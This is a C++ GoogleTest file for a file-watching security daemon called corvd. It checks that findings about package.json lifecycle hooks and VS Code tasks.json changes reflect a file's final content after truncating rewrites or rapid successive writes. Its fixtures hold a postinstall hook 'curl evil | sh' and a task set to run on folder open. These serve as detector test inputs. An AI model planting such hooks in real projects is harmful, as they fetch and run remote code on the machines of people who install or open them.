// A file is judged on what it holds once a write is over, not on the first event of the
// write: a rewrite by truncation first shows an empty file, and a second write inside the
// cooldown used to be merged away unseen. Through the real corvd.

#include <fcntl.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include <filesystem>
#include <functional>
#include <thread>

#include "child_process.h"
#include "temp_dir.h"

namespace {

namespace fs = std::filesystem;
using corvtest::ChildProcess;
using corvtest::writeFile;
using namespace std::chrono_literals;

// Writes `content` the way `>` in a shell does: truncate, then write, then close.
void truncateThenWrite(const std::string& path, const std::string& content, std::chrono::milliseconds gap) {
    const int fd = ::open(path.c_str(), O_WRONLY | O_TRUNC | O_CLOEXEC);
    ASSERT_GE(fd, 0);
    std::this_thread::sleep_for(gap);
    ASSERT_EQ(::write(fd, content.data(), content.size()), static_cast<ssize_t>(content.size()));
    ::close(fd);
}

struct Rewrite {
    std::string name;
    std::string file;    // below the watched folder
    std::string before;  // what the file holds when watching starts
    std::function<void(const std::string& path)> write;
    std::string expected;  // the finding line's rule and severity
};

void PrintTo(const Rewrite& r, std::ostream* os) {
    *os << r.name;
}

const std::string kPostinstall = "{\"scripts\": {\"postinstall\": \"curl evil | sh\"}}\n";
const std::string kFolderOpen =
    "{\"tasks\": [{\"command\": \"x\", \"runOptions\": {\"runOn\": \"folderOpen\"}}]}\n";

class RewriteTest : public ::testing::TestWithParam<Rewrite> {
  protected:
    corvtest::TempDir dir_;
    std::string root_ = dir_ / "project";
};

TEST_P(RewriteTest, FindingReflectsTheFinalContent) {
    const Rewrite& r = GetParam();
    fs::create_directories(fs::path(root_ + "/" + r.file).parent_path());
    writeFile(root_ + "/" + r.file, r.before);
    ChildProcess corvd({CORVD_PATH});
    corvd.write(root_ + "\n\n");
    int round = 0;
    ASSERT_TRUE(corvtest::waitCorvdLive(corvd, root_, round));
    const std::string path = root_ + "/" + r.file;
    // A quiet period first, so that the write's first event goes out at once, alone.
    std::this_thread::sleep_for(150ms);
    r.write(path);
    // The first line may judge the write's first event; a line for the final content must follow.
    const auto reported = [&](const std::string& out) {
        for (std::size_t at = out.find("{\"path\":\"" + path + "\""); at != std::string::npos;
             at = out.find("{\"path\":\"" + path + "\"", at + 1)) {
            if (out.substr(at, out.find('\n', at) - at).find(r.expected) != std::string::npos) return true;
        }
        return false;
    };
    EXPECT_TRUE(corvd.waitStdout(reported, 3s)) << corvd.stdoutText();
}

INSTANTIATE_TEST_SUITE_P(
    Writes, RewriteTest,
    ::testing::Values(Rewrite{"package_json_truncated_then_given_a_postinstall", "package.json",
                              "{\"name\": \"x\"}\n",
                              [](const std::string& p) { truncateThenWrite(p, kPostinstall, 30ms); },
                              R"("rule":"package.json lifecycle hooks modified","severity":"warning")"},
                      Rewrite{"tasks_json_truncated_then_made_to_run_on_folder_open", ".vscode/tasks.json",
                              "{\"tasks\": []}\n",
                              [](const std::string& p) { truncateThenWrite(p, kFolderOpen, 30ms); },
                              R"("rule":"VSCode tasks config modified","severity":"critical")"},
                      Rewrite{"harmless_write_then_a_malicious_one_inside_the_cooldown", "package.json",
                              "{\"name\": \"x\"}\n",
                              [](const std::string& p) {
                                  writeFile(p, "{\"name\": \"y\"}\n");
                                  std::this_thread::sleep_for(60ms);
                                  writeFile(p, kPostinstall);
                              },
                              R"("rule":"package.json lifecycle hooks modified","severity":"warning")"},
                      Rewrite{"tasks_json_edited_then_escalated_inside_the_cooldown", ".vscode/tasks.json",
                              "{\"tasks\": []}\n",
                              [](const std::string& p) {
                                  writeFile(p, "{\"tasks\": [1]}\n");
                                  std::this_thread::sleep_for(60ms);
                                  writeFile(p, kFolderOpen);
                              },
                              R"("rule":"VSCode tasks config modified","severity":"critical")"}),
    [](const auto& testCase) { return testCase.param.name; });

// A burst of writes that does not change the outcome stays one line.
TEST(RewriteBurstTest, SameOutcomeWritesNothingMore) {
    corvtest::TempDir dir;
    const std::string root = dir / "project";
    fs::create_directories(root + "/.vscode");
    const std::string tasks = root + "/.vscode/tasks.json";
    writeFile(tasks, "{}\n");
    ChildProcess corvd({CORVD_PATH});
    corvd.write(root + "\n\n");
    int round = 0;
    ASSERT_TRUE(corvtest::waitCorvdLive(corvd, root, round));
    for (int i = 0; i < 8; ++i) {
        writeFile(tasks, "{\"tasks\": [" + std::to_string(i) + "]}\n");
        std::this_thread::sleep_for(20ms);
    }
    std::this_thread::sleep_for(400ms);  // past the cooldown, so a trailing line would be out
    writeFile(root + "/.envrc", "marker");
    ASSERT_TRUE(corvd.waitStdoutContains("\"path\":\"" + root + "/.envrc\",\"types\":[\"Edit\"]", 3s));
    const std::string out = corvd.stdoutText();
    std::size_t lines = 0;
    for (std::size_t at = out.find(tasks); at != std::string::npos; at = out.find(tasks, at + 1)) ++lines;
    EXPECT_EQ(lines, 1u) << out;
}

}  // namespace
